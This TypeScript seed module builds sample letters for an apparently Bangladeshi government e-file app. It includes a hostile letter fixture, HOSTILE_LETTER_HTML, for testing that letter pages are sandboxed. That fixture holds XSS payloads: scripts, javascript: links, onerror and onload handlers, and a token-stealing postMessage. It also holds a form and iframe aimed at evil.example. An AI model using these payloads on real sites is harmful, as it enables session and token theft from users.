// The letters of the seeded Sovik file beside the considered ones (which the reference seed holds): on the
// handed-over note drafts, drafts waiting for approval and issued letters, and no approved letter; on the
// first note an approved letter. Their pages are whole pages of the server's letter template.
import { letterPage, type LetterContent, type LetterDesk } from './letterTemplate.js';
import type { LetterSeed } from './seedReferences.js';
import { SOVIK_MAIN_FILE, SOVIK_NOTES, SOVIK_OFFICE, type SovikFile } from './seedSovik.js';

/** The note kinds of a letter list: drafts, waiting for approval, approved, issued, considered. */
export type LetterKind = 100 | 101 | 102 | 103 | 104;

/**
 * A document attached to a letter. Its bytes come from a sample or an upload, so many documents
 * with different ids and names can share one sample file.
 */
export interface SeedDocument {
  id: number;
  /** The sample file (`sampleFiles.ts`) that its addresses serve. */
  sample: string;
  /**
   * A MIME type such as "image/png". It has to agree with the sample that is served, since nothing
   * here derives one from the other.
   */
  attachment_type: string;
  /**
   * In the seed this starts with the document's id, as in "5101_potro.pdf", which keeps names
   * distinct even where the sample is the same.
   */
  file_name: string;
  /**
   * The readable name, in Bangla for the seeded documents. It need not be unique: each map made by
   * `docs.map` has the same one.
   */
  user_file_name: string;
  /** A file uploaded for a draft (`state.uploads`), served in place of a sample. */
  upload?: number;
  /** The server's token for deleting it; seeded documents have "del-" and their id. */
  delete_token?: string;
}

/**
 * One letter on a note. The three ids below change with the letter's state: the first draft has
 * 9101, 9101 and 0, while the first issued letter has 9131, 7702 and 9201. A lookup must therefore
 * use the id that fits the state.
 */
export interface SovikLetter {
  /**
   * Decides which counter of the note the letter is added to in `countLetters`, so changing it
   * means counting again.
   */
  kind: LetterKind;
  nothi_master_id: number;
  /**
   * Together with `nothi_master_id` this places the letter. If the pair matches no note, the
   * letter is counted nowhere and no error is raised.
   */
  nothi_note_id: number;
  office_id: number;
  /** The draft's own id. */
  id: number;
  /** The draft's or issued letter's id in the issuing table (drafts: their own id; considered letters: 0). */
  potrojari_id: number;
  /** The letter's id in the file (0 until it is issued or attached). */
  nothi_potro_id: number;
  /**
   * Goes with `potro_type_name`. The seed sets both at once from one constant so that they can't
   * drift apart.
   */
  potro_type: number;
  potro_type_name: string;
  /**
   * Empty for drafts and letters waiting for approval, and filled for the approved and issued
   * ones. The same number is written into the page, so the two have to be changed together.
   */
  sarok_no: string;
  /** 0 for a letter written in the file; a received letter's mail-item id otherwise. */
  dak_id: number;
  /**
   * Repeated in the page's content for letters that have one, since the page is finished HTML and
   * does not read this field.
   */
  subject: string;
  security: string;
  priority: string;
  /**
   * Display text with Bangla digits in day-month-year order and a Latin "am" or "pm". It is not a
   * form that `Date` can parse, so don't sort or compare by it.
   */
  last_update_date: string;
  /**
   * Names of the actions offered on the letter. An empty list offers none, as with the issued
   * letters.
   */
  buttons: string[];
  /** The page, or (for a letter without one) its main document shown instead. */
  html?: string;
  /**
   * Used by the letter waiting with a map image, which has no `html`. The type allows both or
   * neither to be set, so each new letter must supply one of them itself.
   */
  mainDocument?: { sample: string; attachment_type: string };
  /** "Sent" once issued. */
  potrojari_status?: string;
  /** How the header names the note, where it is not the usual object (a considered letter's own forms). */
  noteJson?: unknown;
  /** Its documents in the server's order: the main document first. */
  documents: SeedDocument[];
}

/** What a hostile letter's scripts, handlers and links would set if any of them ran. */
export const LETTER_HOSTILE_FLAG = '__pwnedLetter';

/** Ids of the seeded letters. */
export const SEED_LETTERS = {
  draft: 9101,
  secondDraft: 9102,
  hostileDraft: 9103,
  waiting: 9111,
  waitingImage: 9112,
  approved: 9121,
  issued: 9131,
  secondIssued: 9132,
} as const;

/**
 * Shared by the desks and by the office line of each page. It must stand above the desks, which
 * are built as the module loads.
 */
const ministry = 'ভূমি মন্ত্রণালয়';
/**
 * Fills in the office, so callers give only the parts that differ. Without the last argument
 * `email` is present but undefined; of the desks below, only the deputy secretary has an address.
 */
const desk = (officer: string, designation: string, office_unit: string, email?: string): LetterDesk => ({
  officer,
  designation,
  office_unit,
  office: ministry,
  email,
});
/**
 * The default approver of a page, and so present on each letter that doesn't name another.
 */
const deputySecretary = desk('ফারহানা ইয়াসমিন', 'উপসচিব', 'জলমহাল শাখা', 'farhana.yasmin@minland.example');
const sectionOfficer = desk('মোঃ জাহিদুল ইসলাম', 'সিনিয়র সহকারী সচিব', 'জলমহাল শাখা');
/**
 * The default receiver. A letter that passes its own `receivers` replaces the list and must name
 * this desk again to keep it.
 */
const dcMymensingh = desk('জেলা প্রশাসক', 'জেলা প্রশাসক', 'জেলা প্রশাসকের কার্যালয়, ময়মনসিংহ');
const dcNetrokona = desk('জেলা প্রশাসক', 'জেলা প্রশাসক', 'জেলা প্রশাসকের কার্যালয়, নেত্রকোনা');
const secretaryPs = desk('একান্ত সচিব', 'একান্ত সচিব', 'সচিবের দপ্তর');

/**
 * The text is inserted as HTML without escaping, so a literal "&" or "<" has to be written as an
 * entity by the caller.
 */
const para = (text: string) => `<p>${text}</p>`;

/**
 * The type makes subject and body compulsory and leaves the rest optional, because those two have
 * no sensible default.
 */
function page(content: Partial<LetterContent> & Pick<LetterContent, 'subject' | 'body'>): string {
  // The defaults describe an unsigned draft: no number, no dates, one receiver and no copies.
  // `content` is spread last, so what a letter passes wins; an issued letter adds its number, both
  // dates and `signed`. Lists are replaced, not merged, and a key passed as undefined would also
  // wipe out its default.
  return letterPage({
    office: `${ministry}, জলমহাল শাখা, বাংলাদেশ সচিবালয়, ঢাকা`,
    sarok: '',
    dateBn: '',
    dateEn: '',
    approver: deputySecretary,
    sender: sectionOfficer,
    receivers: [dcMymensingh],
    onulipi: [],
    signed: false,
    ...content,
  });
}

/**
 * The second draft's body: what a letter page holds besides text and tables (a style sheet, a seal drawn in
 * SVG, a MathML formula, a control, a font colour, an uneditable note, an image).
 */
export const RICH_DRAFT_BODY = [
  para('সরেজমিন পরিদর্শনের প্রতিবেদন ও ভিডিও চিত্র আগামী সাত কর্মদিবসের মধ্যে প্রেরণের জন্য অনুরোধ করা হলো।'),
  '<style>.khoshra_content .inspection-note { color: #060; }</style>',
  '<p>অগ্রাধিকার: <font color="#c00">জরুরি</font></p>',
  '<p><svg xmlns="http://www.w3.org/2000/svg" width="72" height="72" viewBox="0 0 72 72" class="office-seal">' +
    '<circle cx="36" cy="36" r="34" fill="none" stroke="#060" stroke-width="2"></circle>' +
    '<text x="36" y="40" text-anchor="middle" font-size="12" fill="#060">অফিস সিল</text></svg></p>',
  '<p>একর প্রতি মূল্য: <math><mi>m</mi><mo>=</mo><mfrac><mi>T</mi><mi>A</mi></mfrac></math></p>',
  '<div class="inspection-note" contenteditable="false">পরিদর্শক দলের মন্তব্য সংযুক্ত।</div>',
  '<p><span style="font-family: Nikosh; font-size: 16px">পরিদর্শনের তারিখ: ১০ মার্চ ২০২৫</span></p>',
  '<p><input type="checkbox" checked="" disabled=""> ভিডিও চিত্র সংযুক্ত</p>',
  '<img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==" alt="মানচিত্র" width="40" height="30">',
].join('');

/** A letter page that tries everything a page must not do in the app. */
export const HOSTILE_LETTER_HTML = [
  '<!DOCTYPE html><html><head><meta charset="utf-8">',
  `<meta http-equiv="refresh" content="0;url=javascript:parent.${LETTER_HOSTILE_FLAG}=1">`,
  `<script>window.${LETTER_HOSTILE_FLAG} = 1; parent.${LETTER_HOSTILE_FLAG} = 1; top.${LETTER_HOSTILE_FLAG} = 1;`,
  "parent.postMessage({ stolen: localStorage.getItem('access_token') }, '*');</script>",
  '<style>.khoshra_subject { color: #b00; }</style></head><body>',
  '<p>বিষয়: <span class="khoshra_subject">জরুরি: সংযুক্ত নির্দেশনা দেখুন</span></p>',
  `<div class="khoshra_content"><p>নির্দেশনা দেখতে <a href="javascript:parent.${LETTER_HOSTILE_FLAG}=1">এখানে চাপুন</a>।</p>`,
  `<img src="x-missing.png" onerror="parent.${LETTER_HOSTILE_FLAG}=1" alt="">`,
  `<svg onload="parent.${LETTER_HOSTILE_FLAG}=1"><script>parent.${LETTER_HOSTILE_FLAG}=1</script></svg>`,
  '<iframe src="https://evil.example/frame"></iframe>',
  '<form action="https://evil.example/steal" method="post"><input name="token"><button>পাঠান</button></form>',
  '<object data="https://evil.example/x.swf"></object>',
  '<a id="leave" href="https://evil.example/" target="_top">সংযুক্তি</a></div>',
  '</body></html>',
].join('');

/**
 * Makers for the documents of the seeded letters. Each call returns a new object, so changing one
 * letter's document can't affect another's. The caller picks the id and must keep it unique; the
 * seed gives each letter its own run, such as 5101 to 5103 and 5111 to 5113.
 */
const docs = {
  // The only maker that takes a name, because this PDF stands as the main document of letters with
  // different subjects. Where it is used it comes first in `documents`, as the order there
  // requires.
  letterPdf: (id: number, name: string): SeedDocument => ({
    id,
    sample: 'letter.pdf',
    attachment_type: 'application/pdf',
    file_name: `${id}_potro.pdf`,
    user_file_name: name,
  }),
  // Also serves as the main document of the image letter, where its sample and type match that
  // letter's `mainDocument`.
  map: (id: number): SeedDocument => ({
    id,
    sample: 'map.png',
    attachment_type: 'image/png',
    file_name: `${id}_map.png`,
    user_file_name: 'জলমহালের সীমানা নকশা.png',
  }),
  photo: (id: number): SeedDocument => ({
    id,
    sample: 'photo.jpg',
    attachment_type: 'image/jpeg',
    file_name: `${id}_photo.jpg`,
    user_file_name: 'সরেজমিন পরিদর্শনের ছবি.jpg',
  }),
  // The long type is the registered one for .docx files; the older "application/msword" belongs to
  // .doc.
  report: (id: number): SeedDocument => ({
    id,
    sample: 'report.docx',
    attachment_type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
    file_name: `${id}_report.docx`,
    user_file_name: 'দরপত্র মূল্যায়ন প্রতিবেদন.docx',
  }),
  video: (id: number): SeedDocument => ({
    id,
    sample: 'briefing.mp4',
    attachment_type: 'video/mp4',
    file_name: `${id}_briefing.mp4`,
    user_file_name: 'সরেজমিন পরিদর্শন.mp4',
  }),
};

/**
 * The place of a letter, spread into it. `countLetters` compares the first two of these fields, so
 * a letter built through this helper is counted on the note it was given.
 */
const onNote = (noteId: number) => ({
  nothi_master_id: SOVIK_MAIN_FILE,
  nothi_note_id: noteId,
  office_id: SOVIK_OFFICE,
});

/**
 * Spread into a letter so that type number and name are set as a pair; the same holds for
 * `LETTER`.
 */
const OFFICE_MEMO = { potro_type: 1, potro_type_name: 'অফিস স্মারক' };
const LETTER = { potro_type: 2, potro_type_name: 'সাধারণ পত্র' };
/**
 * For letters with ordinary security and priority. The second draft is urgent and writes both
 * fields out instead.
 */
const ordinary = { security: 'সাধারণ', priority: 'সাধারণ' };

export function seedLetters(): SovikLetter[] {
  const paged = onNote(SOVIK_NOTES.paged);
  return [
    {
      kind: 100,
      ...paged,
      ...OFFICE_MEMO,
      ...ordinary,
      id: SEED_LETTERS.draft,
      potrojari_id: SEED_LETTERS.draft,
      nothi_potro_id: 0,
      sarok_no: '',
      dak_id: 0,
      subject: 'বংশী নদী জলমহাল ইজারা চুক্তি সম্পাদন প্রসঙ্গে',
      last_update_date: '১২-০৩-২০২৫ ১১:২০ am',
      buttons: ['edit', 'approve'],
      html: page({
        subject: 'বংশী নদী জলমহাল ইজারা চুক্তি সম্পাদন প্রসঙ্গে',
        body:
          para(
            'উপর্যুক্ত বিষয়ের প্রেক্ষিতে জানানো যাচ্ছে যে, বংশী নদী জলমহালটি ১৪৩২ বাংলা সনের জন্য ইজারা প্রদানের সিদ্ধান্ত গৃহীত হয়েছে।',
          ) +
          '<table><tbody><tr><th>জলমহাল</th><th>আয়তন (একর)</th></tr><tr><td>বংশী নদী</td><td>৩২.৫০</td></tr></tbody></table>' +
          '<ol><li>ইজারা মূল্যের প্রথম কিস্তি জমা</li><li>জামানতের ট্রেজারি চালান দাখিল</li></ol>' +
          para('এমতাবস্থায়, ইজারা চুক্তি সম্পাদনের প্রয়োজনীয় ব্যবস্থা গ্রহণের জন্য নির্দেশক্রমে অনুরোধ করা হলো।'),
        receivers: [dcMymensingh, dcNetrokona],
        onulipi: [secretaryPs],
      }),
      documents: [docs.letterPdf(5101, 'খসড়া পত্র.pdf'), docs.map(5102), docs.photo(5103)],
    },
    {
      kind: 100,
      ...paged,
      ...OFFICE_MEMO,
      security: 'সাধারণ',
      priority: 'জরুরি',
      id: SEED_LETTERS.secondDraft,
      potrojari_id: SEED_LETTERS.secondDraft,
      nothi_potro_id: 0,
      sarok_no: '',
      dak_id: 0,
      subject: 'জলমহালের সরেজমিন পরিদর্শন প্রতিবেদন প্রেরণ',
      last_update_date: '১৩-০৩-২০২৫ ০৩:৪৫ pm',
      buttons: ['edit'],
      html: page({
        subject: 'জলমহালের সরেজমিন পরিদর্শন প্রতিবেদন প্রেরণ',
        body: RICH_DRAFT_BODY,
      }),
      documents: [docs.letterPdf(5111, 'পরিদর্শন পত্র.pdf'), docs.report(5112), docs.video(5113)],
    },
    {
      kind: 100,
      ...paged,
      ...OFFICE_MEMO,
      ...ordinary,
      id: SEED_LETTERS.hostileDraft,
      potrojari_id: SEED_LETTERS.hostileDraft,
      nothi_potro_id: 0,
      sarok_no: '',
      dak_id: 0,
      subject: 'জরুরি: সংযুক্ত নির্দেশনা দেখুন',
      last_update_date: '১৪-০৩-২০২৫ ০৯:০৫ am',
      buttons: [],
      html: HOSTILE_LETTER_HTML,
      documents: [docs.letterPdf(5121, 'নির্দেশনা.pdf')],
    },
    {
      kind: 101,
      ...paged,
      ...OFFICE_MEMO,
      ...ordinary,
      id: SEED_LETTERS.waiting,
      potrojari_id: SEED_LETTERS.waiting,
      nothi_potro_id: 0,
      sarok_no: '',
      dak_id: 0,
      subject: 'জামানতের ট্রেজারি চালান যাচাই',
      last_update_date: '১৫-০৩-২০২৫ ১০:১০ am',
      buttons: ['approve'],
      html: page({
        subject: 'জামানতের ট্রেজারি চালান যাচাই',
        body: para('দাখিলকৃত জামানতের ট্রেজারি চালান যাচাই করে প্রতিবেদন প্রেরণের জন্য অনুরোধ করা হলো।'),
      }),
      documents: [docs.letterPdf(5131, 'চালান যাচাই.pdf')],
    },
    {
      kind: 101,
      ...paged,
      ...LETTER,
      ...ordinary,
      id: SEED_LETTERS.waitingImage,
      potrojari_id: SEED_LETTERS.waitingImage,
      nothi_potro_id: 0,
      sarok_no: '',
      dak_id: 0,
      subject: 'সীমানা নকশা অনুমোদন',
      last_update_date: '১৫-০৩-২০২৫ ১২:৩০ pm',
      buttons: ['approve'],
      mainDocument: { sample: 'map.png', attachment_type: 'image/png' },
      documents: [docs.map(5141)],
    },
    {
      kind: 102,
      ...onNote(SOVIK_NOTES.first),
      ...OFFICE_MEMO,
      ...ordinary,
      id: SEED_LETTERS.approved,
      potrojari_id: SEED_LETTERS.approved,
      nothi_potro_id: 0,
      sarok_no: '31.00.0000.044.25.003.25.14',
      dak_id: 0,
      subject: 'ইজারা মূল্য পরিশোধের নির্দেশনা',
      last_update_date: '১৬-০৩-২০২৫ ১১:০০ am',
      buttons: ['potrojari', 'unapprove'],
      html: page({
        subject: 'ইজারা মূল্য পরিশোধের নির্দেশনা',
        body: para(
          'ইজারা মূল্যের অবশিষ্ট অর্থ আগামী ৩০ চৈত্রের মধ্যে পরিশোধের জন্য ইজারাদারকে নির্দেশ প্রদানের অনুরোধ করা হলো।',
        ),
        dateBn: '০২ চৈত্র ১৪৩১',
        dateEn: '১৬ মার্চ ২০২৫',
        signed: true,
        onulipi: [secretaryPs],
        sarok: '31.00.0000.044.25.003.25.14',
      }),
      documents: [docs.letterPdf(5151, 'নির্দেশনা পত্র.pdf'), docs.report(5152)],
    },
    {
      kind: 103,
      ...paged,
      ...OFFICE_MEMO,
      ...ordinary,
      id: SEED_LETTERS.issued,
      potrojari_id: 7702,
      nothi_potro_id: 9201,
      sarok_no: '31.00.0000.044.25.003.25.12',
      dak_id: 0,
      subject: 'বংশী নদী জলমহালের ইজারা চুক্তি সম্পাদনের নির্দেশনা',
      last_update_date: '১৮-০৩-২০২৫ ০২:১৫ pm',
      buttons: [],
      potrojari_status: 'Sent',
      html: page({
        subject: 'বংশী নদী জলমহালের ইজারা চুক্তি সম্পাদনের নির্দেশনা',
        body: para(
          'বংশী নদী জলমহালের ইজারা চুক্তি সম্পাদন করে এ মন্ত্রণালয়কে অবহিত করার জন্য নির্দেশক্রমে অনুরোধ করা হলো।',
        ),
        sarok: '31.00.0000.044.25.003.25.12',
        dateBn: '০৪ চৈত্র ১৪৩১',
        dateEn: '১৮ মার্চ ২০২৫',
        signed: true,
      }),
      documents: [docs.letterPdf(5161, 'জারিকৃত পত্র.pdf'), docs.map(5162), docs.photo(5163), docs.video(5164)],
    },
    {
      kind: 103,
      ...paged,
      ...LETTER,
      ...ordinary,
      id: SEED_LETTERS.secondIssued,
      potrojari_id: 7703,
      nothi_potro_id: 9202,
      sarok_no: '31.00.0000.044.25.003.25.13',
      dak_id: 0,
      subject: 'ইজারা চুক্তির অনুলিপি প্রেরণ',
      last_update_date: '১৯-০৩-২০২৫ ১০:৪০ am',
      buttons: [],
      potrojari_status: 'Sent',
      html: page({
        subject: 'ইজারা চুক্তির অনুলিপি প্রেরণ',
        body: para('সম্পাদিত ইজারা চুক্তির অনুলিপি সদয় অবগতির জন্য প্রেরণ করা হলো।'),
        sarok: '31.00.0000.044.25.003.25.13',
        dateBn: '০৫ চৈত্র ১৪৩১',
        dateEn: '১৯ মার্চ ২০২৫',
        signed: true,
        receivers: [dcMymensingh, dcNetrokona, secretaryPs],
      }),
      documents: [],
    },
  ];
}

/** The counters of each note, kept in step with its letters and the considered letters placed in it. */
export function countLetters(files: SovikFile[], letters: SovikLetter[], considered: LetterSeed[]): void {
  // Maps each kind to its counter's name. The `Record` type demands an entry for each kind, and
  // the value type admits only names that exist on a note's `letters`, so a new kind or a renamed
  // counter fails to compile here.
  const counter: Record<LetterKind, keyof SovikFile['notes'][number]['letters']> = {
    100: 'khoshra_potro',
    101: 'khoshra_waiting_for_approval',
    102: 'approved_potro',
    103: 'potrojari',
    104: 'nothivukto_potro',
  };
  // Changes the notes in place and returns nothing. Call it again after a letter is added, removed
  // or given another kind, because the counters do not follow by themselves.
  for (const file of files) {
    for (const note of file.notes) {
      // Kind 104 is left out because considered letters come in a separate list with fields of its
      // own, and are counted after this loop.
      for (const kind of [100, 101, 102, 103] as const) {
        // Assigns a fresh count instead of adding to the old one, so repeated calls are harmless
        // and a note whose last letter has gone drops to 0. With the seeded letters the paged note
        // gets 3, 2, 0 and 2 for kinds 100 to 103, and the first note gets 0, 0, 1 and 0.
        note.letters[counter[kind]] = letters.filter(
          (l) => l.nothi_master_id === file.id && l.nothi_note_id === note.id && l.kind === kind,
        ).length;
      }
      // Entries not marked `considered` are skipped. The match is by note id alone, without the
      // file, so the count relies on note ids being distinct across files.
      note.letters[counter[104]] = considered.filter((l) => l.considered && l.noteId === note.id).length;
    }
  }
}
